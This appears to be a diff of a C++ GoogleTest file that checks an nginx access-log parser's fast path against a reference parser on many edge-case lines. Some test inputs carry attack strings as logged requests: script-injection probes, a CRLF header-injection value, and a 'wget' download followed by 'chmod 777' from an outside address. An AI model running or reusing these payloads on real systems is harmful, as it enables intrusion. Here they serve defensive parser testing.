@@ -2,6 +2,8 @@
 
 #include <gtest/gtest.h>
 
+#include "reference_parser.hpp"
+
 #include <unistd.h>
 
 #include <array>
@@ -10,6 +12,7 @@
 #include <cstdio>
 #include <regex>
 #include <string>
+#include <vector>
 
 namespace {
 
@@ -89,13 +92,80 @@ const ParseCase parse_cases[] = {
      {"1.2.3.4", "GET", "/a\0b"s, 200, 1, OCT_10, "x\0y"s}},
     {"CR-LF line end", "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\r\n",
      {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
+
+    // Words of a request: at most method, target and a protocol-like word.
+    {"method and target only", combined("GET /only"), {"203.0.113.5", "GET", "/only", 200, 612, OCT_10, "curl/8.0"}},
+    {"runs of blanks and an unknown protocol", combined("GET  /x   FOO/1.0"),
+     {"203.0.113.5", "GET", "/x", 200, 612, OCT_10, "curl/8.0"}},
+    {"blank after the protocol", combined("GET /x HTTP/2.0 "), {"203.0.113.5", "GET", "/x", 200, 612, OCT_10, "curl/8.0"}},
+    {"method and a blank only", combined("GET "), {"203.0.113.5", "GET", "", 200, 612, OCT_10, "curl/8.0"}},
+    {"four words", combined("GET /x HTTP/1.1 extra", " 400 0 \"-\" \"-\"\n"),
+     {"203.0.113.5", "ATYPICAL", "GET /x HTTP/1.1 extra", 400, 0, OCT_10, "-"}},
+    {"payload split by blanks", combined("GET /?q=<script> alert(1) HTTP/1.1", " 400 0 \"-\" \"-\"\n"),
+     {"203.0.113.5", "ATYPICAL", "GET /?q=<script> alert(1) HTTP/1.1", 400, 0, OCT_10, "-"}},
+    {"third word is no protocol", combined("GET / <script>alert(1)</script>", " 400 0 \"-\" \"-\"\n"),
+     {"203.0.113.5", "ATYPICAL", "GET / <script>alert(1)</script>", 400, 0, OCT_10, "-"}},
+    {"injected header as nginx escapes it", combined("GET /x HTTP/1.1\\x0D\\x0AHost:evil", " 400 0 \"-\" \"-\"\n"),
+     {"203.0.113.5", "ATYPICAL", "GET /x HTTP/1.1\\x0D\\x0AHost:evil", 400, 0, OCT_10, "-"}},
+    {"shell payload after the protocol",
+     combined("GET /x HTTP/1.1 wget http://198.51.100.7/a; chmod 777 a", " 400 0 \"-\" \"-\"\n"),
+     {"203.0.113.5", "ATYPICAL", "GET /x HTTP/1.1 wget http://198.51.100.7/a; chmod 777 a", 400, 0, OCT_10, "-"}},
+    {"leading blank in the request", combined(" GET / HTTP/1.1"),
+     {"203.0.113.5", "ATYPICAL", " GET / HTTP/1.1", 200, 612, OCT_10, "curl/8.0"}},
+    {"a tab belongs to the target", combined("GET \t/x HTTP/1.1"),
+     {"203.0.113.5", "GET", "\t/x", 200, 612, OCT_10, "curl/8.0"}},
+    {"brackets in the target and the agent",
+     combined("GET /index.php?id[]=1 HTTP/1.1", " 200 5 \"-\" \"Mozilla/5.0 (iPhone) [FBAN/FBIOS;FBAV/450.0]\"\n"),
+     {"203.0.113.5", "GET", "/index.php?id[]=1", 200, 5, OCT_10, "Mozilla/5.0 (iPhone) [FBAN/FBIOS;FBAV/450.0]"}},
+
+    // The user field: brackets and blanks only after the "-" ident.
+    {"three dashes before the time", "1.2.3.4 - - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
+    {"ident and user by the token rule",
+     "1.2.3.4 ident frank [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
+
+    // Leading zeros count for nothing; only the value decides saturation.
+    {"leading zeros in status and bytes",
+     combined("GET / HTTP/1.1", " 000000000000000000000404 0000000000000000000000000000612 \"-\" \"a\"\n"),
+     {"203.0.113.5", "GET", "/", 404, 612, OCT_10, "a"}},
+    {"largest values with leading zeros",
+     combined("GET / HTTP/1.1", " 0000000000000002147483646 0000009223372036854775806 \"-\" \"a\"\n"),
+     {"203.0.113.5", "GET", "/", INT32_MAX - 1, INT64_MAX - 1, OCT_10, "a"}},
+    {"one past the largest values", combined("GET / HTTP/1.1", " 2147483648 9223372036854775808 \"-\" \"a\"\n"),
+     {"203.0.113.5", "GET", "/", INT32_MAX, INT64_MAX, OCT_10, "a"}},
+    {"leading zeros in the time fields",
+     "1.2.3.4 - - [00000000000000000000010/Oct/000000000000000000002024:0000000000000000000013:"
+     "000000000000000000000055:0000000000000000000036 +0100] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 36, 60}, "a"}},
+
+    // The zone: exactly four digits after the sign, HH <= 23, MM <= 59.
+    {"zone hour 24", "1.2.3.4 - - [10/Oct/2024:13:55:36 +2400] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
+    {"zone minute 60", "1.2.3.4 - - [10/Oct/2024:13:55:36 +0060] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
+    {"zone of five digits", "1.2.3.4 - - [10/Oct/2024:13:55:36 +12345] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
+    {"largest zone", "1.2.3.4 - - [10/Oct/2024:13:55:36 -2359] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 36, -1439}, "a"}},
+    {"a digit after the seconds", "1.2.3.4 - - [10/Oct/2024:13:55:361 +0100] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 361, 60}, "a"}},
 };
+
+using LineParser = ParseOutcome (*)(std::string_view, ParsedLine&);
+
+const struct {
+    const char* name;
+    LineParser parse;
+} parsers[] = {{"fast", parse_line_fields}, {"reference", reference_parse_line}};
 
 TEST(ParseLineFields, ReadsEachShapeOfLine)
 {
-    for (const ParseCase& c : parse_cases) {
+    for (const auto& parser : parsers) {
+        SCOPED_TRACE(parser.name);
+        for (const ParseCase& c : parse_cases) {
         ParsedLine got{};
-        ASSERT_EQ(parse_line_fields(c.line, got), PARSE_OK) << c.name;
+        ASSERT_EQ(parser.parse(c.line, got), PARSE_OK) << c.name;
         EXPECT_EQ(got.ip_address, c.want.ip) << c.name;
         EXPECT_EQ(got.method, c.want.method) << c.name;
         EXPECT_EQ(got.url_path, c.want.url) << c.name;
@@ -107,6 +177,7 @@ TEST(ParseLineFields, ReadsEachShapeOfLine)
         EXPECT_EQ((std::array{t.day, t.month, t.year, t.hour, t.minute, t.second, t.utc_offset_minutes}),
                   (std::array{w.day, w.month, w.year, w.hour, w.minute, w.second, w.utc_offset_minutes}))
             << c.name;
+        }
     }
 }
 
@@ -117,17 +188,29 @@ TEST(ParseLineFields, CutsLongFieldsAtTheirLimits)
     std::string long_ip(60, '1');
     std::string line = long_ip + " - - [10/Oct/2024:13:55:36 +0000] \"GET " + long_url + " HTTP/1.1\" 200 1 \"-\" \"" +
                        long_agent + "\"\n";
-    ParsedLine got{};
-    ASSERT_EQ(parse_line_fields(line, got), PARSE_OK);
-    EXPECT_EQ(got.url_path, long_url.substr(0, URL_PATH_MAX));
-    EXPECT_EQ(got.user_agent, long_agent.substr(0, USER_AGENT_MAX));
-    EXPECT_EQ(got.ip_address, long_ip.substr(0, IP_ADDRESS_MAX));
-    EXPECT_EQ(got.status_code, 200) << "the cut URL's rest is passed over up to the closing quote";
-
     std::string atypical = "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"" + std::string(9000, '\\') + "\" 400 1 \"-\" \"a\"\n";
-    ASSERT_EQ(parse_line_fields(atypical, got), PARSE_OK);
-    EXPECT_EQ(got.url_path.size(), URL_PATH_MAX);
-    EXPECT_EQ(got.status_code, 400);
+    // Whether a request is typical is decided on all of it, not on the part that is kept.
+    std::string cut_then_payload =
+        "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET " + long_url + " HTTP/1.1 extra\" 400 1 \"-\" \"a\"\n";
+    for (const auto& parser : parsers) {
+        SCOPED_TRACE(parser.name);
+        ParsedLine got{};
+        ASSERT_EQ(parser.parse(line, got), PARSE_OK);
+        EXPECT_EQ(got.method, "GET") << "a long target is still typical";
+        EXPECT_EQ(got.url_path, long_url.substr(0, URL_PATH_MAX));
+        EXPECT_EQ(got.user_agent, long_agent.substr(0, USER_AGENT_MAX));
+        EXPECT_EQ(got.ip_address, long_ip.substr(0, IP_ADDRESS_MAX));
+        EXPECT_EQ(got.status_code, 200) << "the cut URL's rest is passed over up to the closing quote";
+
+        ASSERT_EQ(parser.parse(atypical, got), PARSE_OK);
+        EXPECT_EQ(got.url_path.size(), URL_PATH_MAX);
+        EXPECT_EQ(got.status_code, 400);
+
+        ASSERT_EQ(parser.parse(cut_then_payload, got), PARSE_OK);
+        EXPECT_EQ(got.method, "ATYPICAL");
+        EXPECT_EQ(got.url_path, ("GET " + long_url).substr(0, URL_PATH_MAX));
+        EXPECT_EQ(got.status_code, 400);
+    }
 }
 
 TEST(ParseLineFields, ReportsWhichCheckFailed)
@@ -148,10 +231,277 @@ TEST(ParseLineFields, ReportsWhichCheckFailed)
          PARSE_REFERRER_ERROR},
         {"no user agent", "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\"\n",
          PARSE_USER_AGENT_ERROR},
+        // A field before the client address must not load with the wrong address.
+        {"host before the address",
+         "54.180.153.215 185.234.216.24 - - [02/Apr/2019:06:28:41 +0000] \"GET / HTTP/1.1\" 403 208 \"-\" "
+         "\"Mozilla/5.0 zgrab/0.x\" 8080\n",
+         PARSE_TIMESTAMP_ERROR},
+        {"virtual host before the address",
+         "www.example.com:443 192.0.2.7 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+         PARSE_TIMESTAMP_ERROR},
+        {"blank in the user after an ident",
+         "1.2.3.4 ident bob smith [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+         PARSE_TIMESTAMP_ERROR},
+        {"dash ident glued to the user", "1.2.3.4 -bob [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
+         PARSE_TIMESTAMP_ERROR},
     };
-    for (const auto& c : cases) {
-        ParsedLine got{};
-        EXPECT_EQ(parse_line_fields(c.line, got), c.want) << c.name;
+    for (const auto& parser : parsers) {
+        for (const auto& c : cases) {
+            ParsedLine got{};
+            EXPECT_EQ(parser.parse(c.line, got), c.want) << parser.name << ": " << c.name;
+        }
+    }
+}
+
+// ---------------------------------------------------------------------------
+// The fast parser against its plain twin, on lines built to sit on the edges of the
+// fast paths: the 16-byte scans, the fixed-position time shape, the digit loops.
+
+struct LineParts {
+    std::string ip = "203.0.113.5";
+    std::string ident = "-";
+    std::string user = "-";
+    std::string time = "10/Oct/2024:13:55:36";
+    std::string zone = " +0000";  // everything between the seconds and ']'
+    std::string method = "GET";
+    std::string target = "/index.html";
+    std::string protocol = " HTTP/1.1";  // everything between the target and the quote
+    std::string status = "200";
+    std::string bytes = "612";
+    std::string referrer = "-";
+    std::string agent = "curl/8.0";
+
+    std::string line() const
+    {
+        return ip + " " + ident + " " + user + " [" + time + zone + "] \"" + method + " " + target + protocol + "\" " +
+               status + " " + bytes + " \"" + referrer + "\" \"" + agent + "\"\n";
+    }
+};
+
+struct EdgeLine {
+    std::string name;
+    std::string line;
+};
+
+using PartsField = std::string LineParts::*;
+
+const struct {
+    const char* name;
+    PartsField field;
+    char fill;
+} parts_fields[] = {
+    {"ip", &LineParts::ip, '1'},           {"ident", &LineParts::ident, 'i'},
+    {"user", &LineParts::user, 'u'},       {"time", &LineParts::time, '1'},
+    {"zone", &LineParts::zone, '0'},       {"method", &LineParts::method, 'G'},
+    {"target", &LineParts::target, 't'},   {"protocol", &LineParts::protocol, 'P'},
+    {"status", &LineParts::status, '2'},   {"bytes", &LineParts::bytes, '6'},
+    {"referrer", &LineParts::referrer, 'r'}, {"agent", &LineParts::agent, 'a'},
+};
+
+void add(std::vector<EdgeLine>& lines, std::string name, const LineParts& parts)
+{
+    lines.push_back({std::move(name), parts.line()});
+}
+
+void add_with(std::vector<EdgeLine>& lines, const std::string& name, PartsField field, const std::string& value)
+{
+    LineParts parts;
+    parts.*field = value;
+    add(lines, name + " = \"" + value + "\"", parts);
+}
+
+// Each delimiter the scans look for, at the offsets around a 16-byte step, in every field.
+void add_delimiters(std::vector<EdgeLine>& lines)
+{
+    static const char delimiters[] = {'"', ' ', '[', ']', '\t'};
+    static const size_t offsets[] = {0, 1, 15, 16, 17, 31, 32, 33, 47, 48};
+    for (const auto& f : parts_fields)
+        for (char d : delimiters)
+            for (size_t at : offsets) {
+                add_with(lines, f.name, f.field, std::string(at, f.fill) + d + std::string(20, f.fill));
+                // The same delimiter at that offset of the field as it usually starts.
+                std::string usual = LineParts{}.*f.field + std::string(48, f.fill);
+                usual[at] = d;
+                add_with(lines, f.name, f.field, usual);
+            }
+}
+
+// Fields of every length around the scan widths, so each delimiter after them falls on
+// every position of a 16-byte step.
+void add_lengths(std::vector<EdgeLine>& lines)
+{
+    for (const auto& f : parts_fields)
+        for (size_t n = 1; n <= 50; n++)
+            add_with(lines, f.name, f.field, std::string(n, f.fill));
+    for (size_t n : {URL_PATH_MAX - 1, URL_PATH_MAX, URL_PATH_MAX + 1}) {
+        add_with(lines, "target", &LineParts::target, "/" + std::string(n - 1, 't'));
+        LineParts parts;
+        parts.target = "/" + std::string(n - 1, 't');
+        parts.protocol = " HTTP/1.1 extra";
+        add(lines, "cut target, then a fourth word", parts);
+    }
+    for (size_t n : {USER_AGENT_MAX - 1, USER_AGENT_MAX, USER_AGENT_MAX + 1})
+        add_with(lines, "agent", &LineParts::agent, std::string(n, 'a'));
+    for (size_t n : {IP_ADDRESS_MAX - 1, IP_ADDRESS_MAX, IP_ADDRESS_MAX + 1})
+        add_with(lines, "ip", &LineParts::ip, std::string(n, '1'));
+}
+
+// 19-, 20- and 25-digit numbers, with and without leading zeros, around both maxima.
+std::vector<std::string> edge_numbers()
+{
+    std::vector<std::string> numbers = {"0", "00", "404", "2147483646", "2147483647", "2147483648", "4294967296",
+                                        "9223372036854775806", "9223372036854775807", "9223372036854775808",
+                                        "9999999999999999999", "18446744073709551615", "18446744073709551616",
+                                        "99999999999999999999", std::string(25, '9'), std::string(25, '0')};
+    for (std::string_view value : {"404", "2147483646", "2147483648", "9223372036854775806", "9223372036854775808"})
+        for (size_t digits : {size_t{19}, size_t{20}, size_t{25}})
+            if (digits > value.size())
+                numbers.push_back(std::string(digits - value.size(), '0') + std::string(value));
+    return numbers;
+}
+
+void add_numbers(std::vector<EdgeLine>& lines)
+{
+    for (const std::string& n : edge_numbers()) {
+        add_with(lines, "status", &LineParts::status, n);
+        add_with(lines, "bytes", &LineParts::bytes, n);
+        // Each part of the time, which then is out of nginx's shape and read the general way.
+        add_with(lines, "day", &LineParts::time, n + "/Oct/2024:13:55:36");
+        add_with(lines, "year", &LineParts::time, "10/Oct/" + n + ":13:55:36");
+        add_with(lines, "hour", &LineParts::time, "10/Oct/2024:" + n + ":55:36");
+        add_with(lines, "minute", &LineParts::time, "10/Oct/2024:13:" + n + ":36");
+        add_with(lines, "second", &LineParts::time, "10/Oct/2024:13:55:" + n);
+    }
+}
+
+void add_zones(std::vector<EdgeLine>& lines)
+{
+    for (const char* zone : {"", " ", " +0000", " -0000", " +2359", " -2359", " +2400", " +0060", " +12345", " +123",
+                             " +1234x", " +12a4", " 0100", "+0100", "  +0100", " \t+0100", " +0100 ", " ++0100",
+                             " -0930", " +0100]", " [+0100", " \"+0100"})
+        add_with(lines, "zone", &LineParts::zone, zone);
+}
+
+// The time in nginx's exact shape and every one-byte step away from it: each byte
+// replaced, removed, or followed by a digit.
+void add_time_shapes(std::vector<EdgeLine>& lines)
+{
+    const std::string usual = LineParts{}.time;
+    static const char replacements[] = {'0', '9', '/', ':', 'x', ' ', ']', '"', '['};
+    for (size_t i = 0; i < usual.size(); i++) {
+        for (char c : replacements) {
+            std::string time = usual;
+            time[i] = c;
+            add_with(lines, "time", &LineParts::time, time);
+        }
+        add_with(lines, "time", &LineParts::time, usual.substr(0, i) + usual.substr(i + 1));
+        add_with(lines, "time", &LineParts::time, usual.substr(0, i + 1) + "7" + usual.substr(i + 1));
+    }
+    for (const char* time : {"10/Oct/2024:13:55:361", "10/Oct/2024:13:55:3", "10/Sept/2024:13:55:36", "10/Okt/2024:13:55:36",
+                             "1/Oct/2024:13:55:36", "10/Oct/2024", "10/Oct/2024:13:55:36:00", "10-Oct-2024 13:55:36"})
+        add_with(lines, "time", &LineParts::time, time);
+}
+
+void add_requests(std::vector<EdgeLine>& lines)
+{
+    static const struct {
+        const char* method;
+        const char* target;
+        const char* protocol;
+    } requests[] = {
+        {"GET", "/only", ""},
+        {"GET", "/0123456789abcdefghij", ""},
+        {"GET", "/0123456789abcdefghijklmnopqrstuvwxyz0123456789", ""},
+        {"GET", " /x", "   FOO/1.0"},
+        {"GET", "/x", " HTTP/2.0 "},
+        {"GET", "/x", " HTTP/1.1 extra"},
+        {"GET", "/x", " HTTP/1.1\\x0D\\x0AHost:evil"},
+        {"GET", "/?q=<script>", " alert(1) HTTP/1.1"},
+        {"GET", "/", " <script>alert(1)</script>"},
+        {"GET", "/index.php?id[]=1", " HTTP/1.1"},
+        {"GET", "/0123456789abcde[0123456789abcdef[", " HTTP/1.1"},
+        {"GET", "/x", " HTTP/1.1\t"},
+        {"GET", "/x", " HTTP/1.0"},
+        {"GET", "/x", " HTTP/2.0"},
+        {"GET", "/x", " HTTP/1.10"},
+        {"GET", "/x", " HTTP/1.1x"},
+        {"GET", "/x", " HTTP/1.1<"},
+        {"GET", "/x", " http/1.1"},
+        {"GET", "/x", " HTTP/3"},
+        {"GET", "/x", " HTTP/1.1 "},
+        {"GET", "", ""},
+        {"GET", "", " "},
+        {"GET", "/x", "\tHTTP/1.1"},
+        {"MKCALENDAR", "/cal/", " HTTP/1.1"},
+        {"PROPFINDXYZ", "/", " HTTP/1.1"},
+        {"G3T", "/", " HTTP/1.1"},
+        {"", "/", " HTTP/1.1"},
+        {"\\x16\\x03\\x01", "", ""},
+        {"-", "", ""},
+    };
+    for (const auto& r : requests) {
+        LineParts parts;
+        parts.method = r.method;
+        parts.target = r.target;
+        parts.protocol = r.protocol;
+        add(lines, std::string("request \"") + r.method + " " + r.target + r.protocol + "\"", parts);
+    }
+    for (const char* request : {"GET", "", "-", "GET /x HTTP/1.1 ", " GET / HTTP/1.1", "GET  "}) {
+        std::string line = "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"" + std::string(request) + "\" 400 0 \"-\" \"-\"\n";
+        lines.push_back({std::string("whole request \"") + request + "\"", line});
+    }
+}
+
+void add_users(std::vector<EdgeLine>& lines)
+{
+    static const struct {
+        const char* ident;
+        const char* user;
+    } users[] = {
+        {"-", "bob smith"}, {"-", "x] [y"}, {"-", "- -"},   {"ident", "frank"}, {"ident", "bob smith"},
+        {"-", "["},         {"-", "a\"b"},  {"--", "-"},    {"-x", "-"},        {"185.234.216.24 -", "-"},
+        {"-", "[a [b [c"},  {"", "-"},      {"\t-", "-"},   {"-\t", "-"},
+    };
+    for (const auto& u : users) {
+        LineParts parts;
+        parts.ident = u.ident;
+        parts.user = u.user;
+        add(lines, std::string("ident \"") + u.ident + "\" user \"" + u.user + "\"", parts);
+    }
+}
+
+std::vector<EdgeLine> edge_lines()
+{
+    std::vector<EdgeLine> lines;
+    add(lines, "usual line", LineParts{});
+    add_delimiters(lines);
+    add_lengths(lines);
+    add_numbers(lines);
+    add_zones(lines);
+    add_time_shapes(lines);
+    add_requests(lines);
+    add_users(lines);
+    for (const ParseCase& c : parse_cases)
+        lines.push_back({c.name, c.line});
+    // Every prefix of a usual line: each check meets the end of the text.
+    const std::string usual = LineParts{}.line();
+    for (size_t n = 0; n < usual.size(); n++)
+        lines.push_back({"prefix of " + std::to_string(n) + " bytes", usual.substr(0, n)});
+    return lines;
+}
+
+TEST(ParseLineFields, AgreesWithTheReferenceParserOnTheFastPathsEdges)
+{
+    for (const EdgeLine& e : edge_lines()) {
+        ParsedLine fast{};
+        ParsedLine plain{};
+        ParseOutcome fast_outcome = parse_line_fields(e.line, fast);
+        ParseOutcome plain_outcome = reference_parse_line(e.line, plain);
+        ASSERT_EQ(fast_outcome, plain_outcome) << e.name << "\n" << e.line;
+        if (fast_outcome != PARSE_OK)
+            continue;
+        const char* field = first_difference(e.line, fast, plain);
+        EXPECT_EQ(field, nullptr) << field << " differs in " << e.name << "\n" << e.line;
     }
 }
 
